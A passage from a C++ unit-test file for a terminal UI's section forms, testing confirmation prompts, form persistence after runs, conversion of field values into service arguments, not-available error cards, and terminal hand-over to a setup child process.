      {"guardreport", {}, {}, "", ""},
      {"guardcheck", {{"command", "ls"}}, {}, "", ""},
      {"guardinstall", {}, {{"write", true}}, "", ""},
      {"vaelaconnect", {}, {{"write", true}}, "", ""},
      {"velmorasetup", {}, {}, "", ""},
      {"zxmcatalog", {}, {}, "", ""},
      {"zxmvalidate", {}, {}, "", ""},
      {"zxmdiff", {}, {}, "", ""},
  };
  for (const auto& c : cases) {
    Model m = Opened(c.item, RecordingDeps(std::make_shared<Seen>()));
    for (const auto& [k, v] : c.values) Set(m, k, v);
    for (const auto& [k, on] : c.toggles) Toggle(m, k, on);
    // Asks for the question without submitting, so no run starts and no answer is needed.
    const sectionQuestion q = sectionFormQuestion(m);
    EXPECT_EQ(q.prompt, c.prompt) << c.item;
    EXPECT_EQ(q.verb, c.verb) << c.item;
  }
}

// Runs the open form as the user would: submit, answer yes when asked.
void SubmitAnswering(Model& m) {
  // The returned command is dropped without being run, so the service is not called here and the
  // action stays busy until a test sends the done message itself.
  auto cmd = submitSectionForm(m);
  // When the form asks nothing, the submit has already started the run, and a further key would go
  // to the card instead.
  if (m.ix.confirm) Key(m, "y");
}

// Ends the running action with a success and leaves its card.
void FinishAndLeave(Model& m) {
  ASSERT_EQ(m.nav.view, kAction);
  // The message carries the number of the run in progress, which ties the result to that run.
  // Sending it by hand takes the place of the command that SubmitAnswering dropped.
  testing::Step(m, actionDoneMsg{okResult(), m.act.actionSeq});
  ASSERT_FALSE(m.act.actionBusy);
  // Leaves the card for the view in actionBack, which is the value the calling test is about.
  Key(m, "esc");
}

// Runs that only read or preview keep their form, so the user can change a value and run again;
// runs that write close it. For the hook and agent forms the Write toggle decides, hence the
// paired rows with different results. The setup form is absent because it hands over the terminal
// and has its own test.
TEST(SectionForms, LeavingTheCardReturnsToTheFormOnlyWhenKept) {
  struct Case {
    std::string item;
    std::map<std::string, std::string> values;
    std::map<std::string, bool> toggles;
    bool keep;
  } cases[] = {
      {"guardcheck", {{"command", "git status"}}, {}, true},
      {"guardreport", {}, {}, true},
      {"guardinstall", {}, {}, true},
      {"guardinstall", {}, {{"write", true}}, false},
      {"vaelaconnect", {}, {}, true},
      {"vaelaconnect", {}, {{"write", true}}, false},
      {"vaeladisconnect", {}, {}, true},
      {"zxmcatalog", {}, {}, true},
      {"zxmvalidate", {{"app", "app_1"}}, {}, true},
      {"zxmdiff", {}, {}, true},
      {"zxminit", {}, {}, false},
      {"zxmpublish", {}, {}, false},
      {"zxmpull", {}, {}, false},
      {"init", {}, {}, false},
      {"feedback", {}, {}, false},
      {"teamjoin", {}, {}, false},
      {"guardinit", {}, {}, false},
      {"guardpack", {}, {}, false},
      {"guardallow", {{"rule", "r1"}}, {}, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.item);
    auto seen = std::make_shared<Seen>();
    Model m = TestModel(RecordingDeps(seen));
    // The hub is used as the return view because it differs from home, so a form that forgot where
    // it came from would be noticed.
    m.nav.view = kSectionHub;
    ASSERT_TRUE(openSectionItemForm(m, c.item, kSectionHub));
    for (const auto& [k, v] : c.values) Set(m, k, v);
    for (const auto& [k, on] : c.toggles) Toggle(m, k, on);
    // Copied before the submit, since a run that is not kept drops the form and its title with it.
    const std::string title = m.forms.form->title;
    SubmitAnswering(m);
    EXPECT_EQ(m.nav.view, kAction);
    EXPECT_TRUE(m.act.actionBusy);
    EXPECT_EQ(m.act.actionTitle, title);
    EXPECT_TRUE(m.act.actionCancel) << "the run is cancellable";
    // The return view and the form's lifetime must agree: a card that returns to kForm needs the
    // form still there, and a closed form needs the card to lead past it to the hub.
    EXPECT_EQ(m.act.actionBack, c.keep ? kForm : kSectionHub);
    EXPECT_EQ(static_cast<bool>(m.forms.form), c.keep);
    FinishAndLeave(m);
    if (c.keep) {
      EXPECT_EQ(m.nav.view, kForm);
      ASSERT_TRUE(m.forms.form);
      for (const auto& [k, v] : c.values) EXPECT_EQ(m.forms.form->Str(k), v);
      for (const auto& [k, on] : c.toggles) EXPECT_EQ(m.forms.form->Bool(k), on);
    } else {
      EXPECT_EQ(m.nav.view, kSectionHub);
      // The kind has to be cleared along with the form, or later code could take the model for one
      // with a form still open.
      EXPECT_TRUE(m.forms.formKind.empty());
    }
  }
}

// Checks how field text becomes typed arguments. It calls each run's function directly, so neither
// the field checks nor the question stand between the stored values and the service.
TEST(SectionForms, EachServiceGetsTheFormsValues) {
  auto seen = std::make_shared<Seen>();
  const Deps d = RecordingDeps(seen);
  auto run = [&](const std::string& item, const std::function<void(Model&)>& fill) {
    // Each run gets a new model and so a form at its starting values, but the copied services all
    // write to the same record. What a callback does not write is left over from an earlier run.
    Model m = Opened(item, d);
    fill(m);
    sectionRun r = sectionRunOf(m);
    ASSERT_TRUE(r.fn) << item;
    // Reset after the form is open and just before the call, so the count below belongs to this
    // run alone.
    seen->calls = 0;
    // A default stop token has no stop state behind it, so the run can never see a request to
    // cancel.
    ActionResult got = r.fn(std::stop_token{});
    EXPECT_TRUE(got.OK) << item;
    EXPECT_EQ(seen->calls, 1) << item;
  };

  run("feedback", [](Model&) {});
  EXPECT_EQ(seen->feedback.Verdict, "accept");
  // Zero stands for no number given, which works because the validator refuses 0 as an entry.
  EXPECT_EQ(seen->feedback.Issue, 0);
  EXPECT_EQ(seen->feedback.PR, 0);
  run("feedback", [](Model& m) {
    Set(m, "verdict", "reject");
    Set(m, "reason", "wrong_file");
    // The blanks are trimmed before the number is read, so " 42 " arrives as 42.
    Set(m, "issue", " 42 ");
    Set(m, "pr", "7");
    Set(m, "task", "t1");
    Set(m, "decision", "d1");
    Set(m, "ref", "abc");
    Set(m, "session", "s1");
  });
  EXPECT_EQ(seen->feedback.Verdict, "reject");
  EXPECT_EQ(seen->feedback.Reason, "wrong_file");
  EXPECT_EQ(seen->feedback.Issue, 42);
  EXPECT_EQ(seen->feedback.PR, 7);
  // Joining the four texts in a set order also catches swapped fields: exchanging task and
  // decision would give "d1t1abcs1".
  EXPECT_EQ(seen->feedback.Task + seen->feedback.Decision + seen->feedback.Ref + seen->feedback.Session, "t1d1abcs1");

  run("guardallow", [](Model& m) { Set(m, "rule", "r1"); Set(m, "for", ""); });
  EXPECT_EQ(seen->allow.Rule, "r1");
  // Emptying the field gives the same hour as its starting value of 1h, which matches the period
  // named in the question.
  EXPECT_EQ(seen->allow.For, Duration(1h));
  run("guardallow", [](Model& m) {
    Set(m, "rule", "r2");
    Set(m, "for", "30m");
    Set(m, "repo", "acme/app");
    Set(m, "branch", "main");
    Set(m, "path", "src/*");
    Set(m, "note", "release");
  });
  EXPECT_EQ(seen->allow.For, Duration(30min));
  EXPECT_EQ(seen->allow.Repo + "|" + seen->allow.Branch + "|" + seen->allow.Path + "|" + seen->allow.Note,
            "acme/app|main|src/*|release");
  // Set and the direct call both go past the field checks, so text that would normally be refused
  // reaches the conversion.
  run("guardallow", [](Model& m) { Set(m, "rule", "r3"); Set(m, "for", "later"); });
  EXPECT_EQ(seen->allow.For, Duration(1h)) << "an unreadable period falls back to an hour";

  run("guardreport", [](Model& m) { Set(m, "since", "720h"); });
  EXPECT_EQ(seen->since, Duration(720h));
  run("guardcheck", [](Model& m) { Set(m, "command", "  git push -f  "); });
  // Only the outer blanks are trimmed; those between the words belong to the command and stay.
  EXPECT_EQ(seen->text1, "git push -f");

  run("guardinstall", [](Model& m) { Set(m, "host", "droid"); Set(m, "intent", "off"); Toggle(m, "project", true); });
  EXPECT_EQ(seen->install.Host, "droid");
  EXPECT_EQ(seen->install.Intent, "off");
  EXPECT_TRUE(seen->install.Project);
  // The toggle was not touched, so the service is still called but told to write nothing. The
  // preview comes from the same service as the real change.
  EXPECT_FALSE(seen->install.Write);

  run("vaeladisconnect", [](Model& m) { Set(m, "host", "cursor"); Toggle(m, "write", true); });
  EXPECT_EQ(seen->text1, "cursor");
  EXPECT_FALSE(seen->flag1);
  EXPECT_TRUE(seen->flag2);
  run("vaelaconnect", [](Model&) {});
  EXPECT_EQ(seen->text1, "claude-code");
  EXPECT_TRUE(seen->flag1);
  EXPECT_FALSE(seen->flag2);

  run("teamjoin", [](Model& m) { Set(m, "org", "org_1"); });
  EXPECT_EQ(seen->text1, "org_1");
  // The text2 slot is not left over from an earlier run, since the join callback writes both
  // slots.
  EXPECT_EQ(seen->text2, "") << "an empty API field leaves the choice to the service";
  run("guardinit", [](Model& m) { Set(m, "from", "team.yaml"); });
  EXPECT_EQ(seen->text1, "team.yaml");
  run("guardpack", [](Model& m) { Set(m, "pack", "pii"); Toggle(m, "repo", true); });
  EXPECT_EQ(seen->text1, "pii");
  EXPECT_TRUE(seen->flag1);

  run("init", [](Model&) {});
  EXPECT_EQ(seen->text1, "");
  EXPECT_FALSE(seen->flag1);

  run("zxmpublish", [](Model& m) {
    Set(m, "app", "app_1");
    Set(m, "file", "s.yaml");
    Set(m, "org", "o");
    Set(m, "tenant", "t");
    Set(m, "from", "3");
    Toggle(m, "takeover", true);
  });
  EXPECT_EQ(seen->zxm.Command, "publish");
  EXPECT_EQ(seen->zxm.App + seen->zxm.File + seen->zxm.Org + seen->zxm.Tenant, "app_1s.yamlot");
  EXPECT_TRUE(seen->zxm.TakeOver);
  // The publish form's from field fills FromVersion and leaves Version at 0, while the pull form's
  // version field fills Version. They are separate members, so a republish cannot be mistaken for
  // a pull of the same number.
  EXPECT_EQ(seen->zxm.FromVersion, 3);
  EXPECT_EQ(seen->zxm.Version, 0);
  run("zxmpull", [](Model& m) { Set(m, "version", "x"); });
  EXPECT_EQ(seen->zxm.Command, "pull");
  EXPECT_EQ(seen->zxm.Version, 0) << "an unreadable number becomes 0";
  run("zxmcatalog", [](Model& m) { Set(m, "platform", "ios"); Toggle(m, "phone", true); });
  EXPECT_EQ(seen->zxm.Command, "catalog");
  EXPECT_EQ(seen->zxm.Platform, "ios");
  EXPECT_TRUE(seen->zxm.PhoneOnly);
  EXPECT_EQ(seen->zxm.App, "");
  run("zxminit", [](Model& m) { Toggle(m, "force", true); });
  EXPECT_TRUE(seen->zxm.Force);
  // Force and TakeOver are separate permissions, and a toggle in one form must not set the other.
  EXPECT_FALSE(seen->zxm.TakeOver);
}

// A missing service does not stop a form from opening or running. The run still has a function,
// which returns a failed result carrying the form's own title, so the user gets an ordinary card
// with the reason. Whether the form is kept follows the same rule as for a successful run: the
// hook and agent forms are kept here because Write is off.
TEST(SectionForms, MissingServicesGiveTheirNotAvailableCards) {
  struct Case {
    std::string item, error;
    bool keep;
  } cases[] = {
      {"feedback", "Feedback is not available", false},
      {"teamjoin", "Join is not available", false},
      {"guardinit", "Create rules file is not available", false},
      {"guardallow", "Allow is not available", false},
      {"guardcheck", "Check is not available", true},
      {"guardreport", "Guard report is not available", true},
      {"guardinstall", "Install hooks is not available", true},
      {"vaelaconnect", "Connect with Vaela is not available", true},
      {"vaeladisconnect", "Connect with Vaela is not available", true},
      {"init", "Init is not available", false},
      {"zxmvalidate", "ZXM is not available", true},
      {"zxmpull", "ZXM is not available", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.item);
    Deps d;
    d.GuardPacks = [] { return std::vector<Choice>{{"pii", ""}}; };
    Model m = Opened(c.item, d);
    // The allow form refuses an empty rule, which would stop the submit below before any card came
    // up.
    if (c.item == "guardallow") Set(m, "rule", "r1");
    if (c.item == "guardcheck") Set(m, "command", "ls");
    const std::string title = m.forms.form->title;
    sectionRun r = sectionRunOf(m);
    ASSERT_TRUE(r.fn);
    EXPECT_EQ(r.keep, c.keep);
    // Called directly to read the result itself; the submit that follows then checks where the
    // card returns.
    const ActionResult got = r.fn(std::stop_token{});
    EXPECT_FALSE(got.OK);
    EXPECT_EQ(got.Title, title);
    EXPECT_EQ(got.ErrText, c.error);
    SubmitAnswering(m);
    EXPECT_EQ(m.act.actionBack, c.keep ? kForm : kHome);
    EXPECT_EQ(static_cast<bool>(m.forms.form), c.keep);
  }
  // The card itself, for the check form.
  Model m = Opened("guardcheck");
  Set(m, "command", "ls");
  submitSectionForm(m);
  // The failed result is made by a second form without services and sent to the first model under
  // that model's own run number, so the card on screen is the one that finishes.
  testing::Step(m, actionDoneMsg{sectionRunOf(Opened("guardcheck")).fn(std::stop_token{}), m.act.actionSeq});
  EXPECT_TRUE(Shows(m, "Check a command"));
  EXPECT_TRUE(Shows(m, "✗ Check is not available"));
}

TEST(SectionForms, QuestionNotNowKeepsTheFormAndAYesRunsOnce) {
  auto seen = std::make_shared<Seen>();
  Model m = Opened("init", RecordingDeps(seen));
  Set(m, "project", "app");
  Toggle(m, "force", true);
  // Keeps a second reference to the form, so the test can tell whether the model still holds the
  // same object, and can still read the form once the model has let go of it.
  const std::shared_ptr<form> f = m.forms.form;
  // An empty command means nothing was started: the submit only put up the question and waits for
  // the answer.
  EXPECT_FALSE(static_cast<bool>(submitSectionForm(m)));
  ASSERT_TRUE(m.ix.confirm);
  EXPECT_EQ(m.ix.confirm->prompt, "Rewrite .tessarin/config.yaml? The old one is kept");
  EXPECT_EQ(m.ix.confirm->verb, "Rewrite");
  EXPECT_EQ(m.ix.confirm->keep, "Not now");
  EXPECT_TRUE(Shows(m, "? Rewrite .tessarin/config.yaml? The old one is kept"));
  EXPECT_TRUE(Shows(m, "Not now"));
  Key(m, "n");
  EXPECT_FALSE(m.ix.confirm);
  EXPECT_EQ(m.nav.view, kForm);
  // Compares the pointers, not the contents: declining must give back the very same form, not a
  // new one filled with the same values.
  EXPECT_EQ(m.forms.form, f);
  EXPECT_EQ(f->Str("project"), "app");
  EXPECT_TRUE(f->Bool("force"));
  EXPECT_FALSE(m.act.actionBusy);
  // Yes: the run starts, and the mark is gone from the form it was set on.
  submitSectionForm(m);
  Key(m, "y");
  EXPECT_EQ(m.nav.view, kAction);
  EXPECT_TRUE(m.act.actionBusy);
  EXPECT_EQ(m.act.actionTitle, "Init");
  // Init is not a kept form, so answering yes closes it as soon as the run starts, before any
  // result is there.
  EXPECT_FALSE(m.forms.form);
  EXPECT_FALSE(f->confirmed);
}

TEST(SectionForms, ConfirmedMarkLastsOnlyForTheConfirmedRun) {
  Deps d = RecordingDeps(std::make_shared<Seen>());
  // Listing a rule turns the row into a choice that starts empty. That gives a form which can be
  // confirmed and still be refused by its own check.
  d.GuardRuleIDs = [] { return std::vector<std::string>{"r1"}; };
  Model m = Opened("guardallow", d);
  const std::shared_ptr<form> f = m.forms.form;
  // A confirmed run that stops at the form's own check leaves the form open and unmarked.
  auto [after, cmd] = confirmedSectionSubmit(m);
  EXPECT_FALSE(static_cast<bool>(cmd));
  // The step returns a new model, but it shares the form object with the old one. That is why f
  // shows the error here, and why setting the rule through the returned model changes the same
  // form.
  EXPECT_EQ(after.forms.form, f);
  EXPECT_EQ(f->err, "Choose the rule to allow.");
  // If the mark stayed after a refused run, the next submit would count as already answered and
  // would start the exception without asking.
  EXPECT_FALSE(f->confirmed);
  // So the next run of the same form asks before it writes.
  Set(after, "rule", "r1");
  submitSectionForm(after);
  ASSERT_TRUE(after.ix.confirm);
  EXPECT_EQ(after.ix.confirm->prompt, "Allow r1 everywhere for 1h?");
  EXPECT_EQ(after.nav.view, kForm);
  // With no form open, the step does nothing.
  Model none = TestModel();
  auto [same, nothing] = confirmedSectionSubmit(none);
  EXPECT_FALSE(static_cast<bool>(nothing));
  // The view is still the one the test model starts in, so no card was put up.
  EXPECT_EQ(same.nav.view, kHome);
}

// Walks through the page with keys alone, to show that the rows, the command line and the question
// stay in step on screen.
TEST(SectionForms, InitPageAndItsQuestion) {
  Model m = Opened("init");
  for (const char* t : {"Init", "Write .tessarin/config.yaml with every setting at its default", "Project dir",
                        "Start over", "⏎  Init", "same as  tessarin init"})
    EXPECT_TRUE(Shows(m, t)) << t;
  // The toggle is off at first and defaults are left out of the command line, so the flag must not
  // appear anywhere on the page yet.
  EXPECT_FALSE(Shows(m, "--force"));
  // The cursor goes from the folder row to the toggle here and on to the button with the next
  // press down, so this path depends on the order of the rows.
  Key(m, "down");
  Key(m, " ");  // the toggle
  EXPECT_TRUE(m.forms.form->Bool("force"));
  EXPECT_TRUE(Shows(m, "same as  tessarin init --force"));
  Key(m, "down");
  Key(m, "enter");  // the run button
  ASSERT_TRUE(m.ix.confirm);
  EXPECT_TRUE(Shows(m, "Rewrite"));
}

TEST(SectionForms, SchemaFormsOnScreen) {
  Model v = Opened("zxmvalidate");
  for (const char* t : {"ZXM validate", "Run the Platform's publish checks, saving nothing", "App", "File",
                        "▸ More options", "organization · tenant", "⏎  Validate", "same as  tessarin zxm validate"})
    EXPECT_TRUE(Shows(v, t)) << t;

  Model wide = Opened("zxmcatalog");
  // At width 120 all options fit in the row. At 70 the same row shows only the current one with a
  // drop mark, and enter opens the list instead of running the form.
  EXPECT_TRUE(Shows(wide, "every OS  ·  android  ·  ios  ·  macos  ·  windows  ·  linux"));
  EXPECT_TRUE(Shows(wide, "Phone only"));
  EXPECT_TRUE(Shows(wide, "⏎  Show"));
  Model narrow = Opened("zxmcatalog", {}, 70);
  EXPECT_TRUE(Shows(narrow, "every OS ▾"));
  Key(narrow, "enter");
  EXPECT_TRUE(narrow.forms.form->dropOpen);

  // A republish of version 0 is refused by the field's check.
  Model pub = Opened("zxmpublish");
  // Zero fails the check for positive numbers. The takeover toggle is set as well, so that the
  // question at the end shows that the toggle survived the refusal.
  Set(pub, "from", "0");
  Toggle(pub, "takeover", true);
  // The cursor is an index into the fields, so the pointer to the button is turned into one by
  // subtracting the start of the list.
  pub.forms.form->cursor = static_cast<int>(pub.forms.form->field("run") - pub.forms.form->fields.data());
  Key(pub, "enter");
  // The check comes before the question, so a refused form never asks for a yes that it could not
  // act on.
  EXPECT_FALSE(pub.ix.confirm);
  EXPECT_TRUE(Shows(pub, "✗ a number, like 42"));
  // The cursor is on the refused row, editing it: clear it and run again.
  EXPECT_TRUE(pub.forms.form->editing);
  EXPECT_EQ(pub.forms.form->fields[static_cast<std::size_t>(pub.forms.form->cursor)].Key, "from");
  // One backspace is enough because the value is the single character 0. The field is then empty,
  // which is allowed, and the one enter that follows runs the form from this row without a move to
  // the button.
  Key(pub, "backspace");
  Key(pub, "enter");
  ASSERT_TRUE(pub.ix.confirm);
  EXPECT_TRUE(Shows(pub, "? Publish and move the schema to code?"));
}

// Covers the three ways the hand-over can go: no builder set, a builder that fails, and a child
// ready to start. The first two end in a card, and the form is closed in all three.
TEST(SectionForms, VelmoraSetupHandsTheTerminalOver) {
  // Without a child builder the hand-over ends in its not-available card.
  Model m = TestModel();
  m.nav.view = kSectionHub;
  ASSERT_TRUE(openSectionItemForm(m, "velmorasetup", kSectionHub));
  EXPECT_EQ(m.forms.form->field("run")->Label, "Set up");
  EXPECT_TRUE(static_cast<bool>(submitSectionForm(m)));
  EXPECT_FALSE(m.ix.confirm) << "the set-up asks its own questions in the terminal";
  EXPECT_FALSE(m.forms.form);
  EXPECT_EQ(m.nav.view, kAction);
  EXPECT_EQ(m.act.actionTitle, "Set up Velmora");
  // The form is already gone, so the card has to lead to the view the form came from and not to
  // kForm.
  EXPECT_EQ(m.act.actionBack, kSectionHub);

  // The builder gets the flags at once; its failure is the card's error.
  auto got = std::make_shared<std::vector<std::string>>();
  Deps d;
  d.VelmoraSetupCmd = [got](const std::vector<std::string>& flags) -> lib::Result<PreparedChild> {
    *got = flags;
    return lib::Fail(lib::Err("no executable"));
  };
  Model f = TestModel(d);
  f.nav.view = kSectionHub;
  ASSERT_TRUE(openSectionItemForm(f, "velmorasetup", kSectionHub));
  Toggle(f, "telemetry", false);
  Set(f, "agents", "codex,gemini");
  submitSectionForm(f);
  // The list is filled as soon as the submit returns, without running a command, so the builder is
  // called within the submit itself. The other toggles are on and add nothing.
  EXPECT_EQ(*got, (std::vector<std::string>{"--skip-telemetry", "--agents", "codex,gemini"}));
  EXPECT_EQ(f.nav.view, kAction);
  EXPECT_EQ(f.act.actionTitle, "Set up Velmora");
  EXPECT_FALSE(f.forms.form);

  // A child that can start takes the terminal; the form is closed behind it.
  Deps ok;
  ok.VelmoraSetupCmd = [](const std::vector<std::string>&) -> lib::Result<PreparedChild> {
    PreparedChild c;
    // This Linux path names the program that is running now. The test checks only that a command
    // comes back and does not run it.
    c.argv = {"/proc/self/exe", "velmora", "setup"};
    return c;
  };
  Model h = TestModel(ok);
  h.nav.view = kSectionHub;
  ASSERT_TRUE(openSectionItemForm(h, "velmorasetup", kSectionHub));
  EXPECT_TRUE(static_cast<bool>(submitSectionForm(h)));
  EXPECT_FALSE(h.forms.form);
  // No card is put up for a child that can start: the action is not busy, and the view behind the
  // terminal is already the hub, ready for when the child ends.
  EXPECT_FALSE(h.act.actionBusy);
  EXPECT_EQ(h.nav.view, kSectionHub);
}

}  // namespace
}  // namespace tui
